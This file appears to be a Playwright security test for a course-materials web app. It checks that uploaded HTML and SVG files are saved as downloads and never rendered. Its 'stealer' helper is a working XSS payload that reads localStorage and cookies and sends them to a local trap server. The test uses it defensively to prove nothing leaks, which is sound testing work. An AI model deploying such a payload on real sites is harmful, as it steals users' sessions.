// Files of the catalogue are anybody's uploads: an HTML page and an SVG picture that try to send the
// student's session away, opened from the web app, are saved as downloads, and reach no address.
import type { Page } from '@playwright/test';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { logInAsDemo } from './support/roads.ts';
import { expect, importCatalogue, test } from './support/quorvel.ts';

test.use({ demo: true });

const unitName = 'Data Structures and Algorithms';

/** A server that records every request that reaches it: where a stolen token would go. */
async function startTrap(): Promise<{ url: string; hits: string[]; server: Server }> {
  const hits: string[] = [];
  const server = createServer((request, response) => {
    hits.push(request.url ?? '');
    response.end('');
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  return { url: `http://127.0.0.1:${(server.address() as AddressInfo).port}/`, hits, server };
}

/** What each hostile file runs: read whatever the page's origin keeps, and send it to the trap. */
function stealer(trap: string): string {
  return (
    `var loot = {}; try { for (var i = 0; i < localStorage.length; i++) { var k = localStorage.key(i); ` +
    `loot[k] = localStorage.getItem(k); } } catch (e) { loot.error = String(e); } ` +
    `fetch('${trap}steal?d=' + encodeURIComponent(JSON.stringify(loot) + document.cookie)).catch(function () {}); ` +
    `new Image().src = '${trap}pixel';`
  );
}

function importHostileFiles(dataDir: string, trap: string) {
  const files = [
    {
      material_name: 'Hostile page',
      file: 'shared/hostile page.html',
      file_type: 'html',
      content: `<html><body><script>${stealer(trap)}</script><img src="${trap}img"></body></html>`,
    },
    {
      material_name: 'Hostile picture',
      file: 'shared/hostile picture.svg',
      file_type: 'svg',
      content: `<svg xmlns="http://www.w3.org/2000/svg"><script>${stealer(trap)}</script><image href="${trap}svg-image"/></svg>`,
    },
  ];
  const unit = {
    unit_code: 'CSC201',
    unit_name: unitName,
    year_of_study: 2,
    course: 'BSc Computer Science',
    materials: files.map(({ material_name, file, file_type }) => ({ material_name, file, file_type })),
  };
  importCatalogue(dataDir, [unit], files);
}

/** Downloads the material and opens it; `done` is how many files of the list are downloaded after it. */
async function openHostileFile(page: Page, materialName: string, savedAs: RegExp, done: number) {
  const row = page
    .getByText(materialName, { exact: true })
    .locator('xpath=ancestor::*[.//*[starts-with(@aria-label, "Download ")]][1]');
  await row.getByRole('button', { name: /^Download (?!all)/ }).click();
  await expect(page.getByRole('button', { name: 'Open File' })).toHaveCount(done, { timeout: 20_000 });
  // Now that this material's row holds an "Open File" too, it is the nearest one that does.
  const open = page
    .getByText(materialName, { exact: true })
    .locator('xpath=ancestor::*[.//*[@aria-label="Open File"]][1]')
    .getByRole('button', { name: 'Open File' });
  const [download] = await Promise.all([page.waitForEvent('download'), open.click()]);
  expect(download.suggestedFilename()).toMatch(savedAs);
  // Saved under the material's own name, and the student is told where it went.
  await expect(page.getByText('Saved to your downloads.')).toBeVisible();
}

test('a hostile HTML page and SVG picture in the catalogue, opened from the web app, reach no address and read nothing', async ({
  page,
  context,
  quorvel,
}) => {
  const trap = await startTrap();
  try {
    importHostileFiles(quorvel.dataDir, trap.url);
    const opened: string[] = [];
    context.on('page', (other) => opened.push(other.url()));
    // The page's own policy refuses nothing the app itself does (the PDF reader, the animations).
    const refused: string[] = [];
    page.on('console', (message) => {
      if (/Content.Security.Policy|Refused to/i.test(message.text())) refused.push(message.text());
    });
    await page.goto(quorvel.url);
    await logInAsDemo(page, quorvel.demo);
    await page
      .getByRole('button', { name: new RegExp(`^CSC201 ${unitName} \\d+ materials?(, .*)?$`) })
      .first()
      .click();
    await openHostileFile(page, 'Hostile page', /^hostile page\.html$/, 1);
    await openHostileFile(page, 'Hostile picture', /^hostile picture\.svg$/, 2);

    // Saved, never shown: no page of ours (blob: or otherwise) opened, and the trap heard nothing.
    expect(opened).toEqual([]);
    await expect(page.getByText('Hostile picture', { exact: true })).toBeVisible();
    expect(trap.hits).toEqual([]);

    // A PDF of the same unit still opens in the app's own reader, under the page's policy.
    const lecture = page
      .getByText(`${unitName}: Lecture 1`, { exact: true })
      .locator('xpath=ancestor::*[.//*[starts-with(@aria-label, "Download ")]][1]');
    await lecture.getByRole('button', { name: /^Download (?!all)/ }).click();
    await expect(page.getByRole('button', { name: 'Open File' })).toHaveCount(3, { timeout: 20_000 });
    await page
      .getByText(`${unitName}: Lecture 1`, { exact: true })
      .locator('xpath=ancestor::*[.//*[@aria-label="Open File"]][1]')
      .getByRole('button', { name: 'Open File' })
      .click();
    await expect(page.getByRole('img', { name: 'Page 1' })).toBeVisible({ timeout: 15_000 });
    expect(refused).toEqual([]);
    expect(opened).toEqual([]);
  } finally {
    trap.server.close();
  }
});
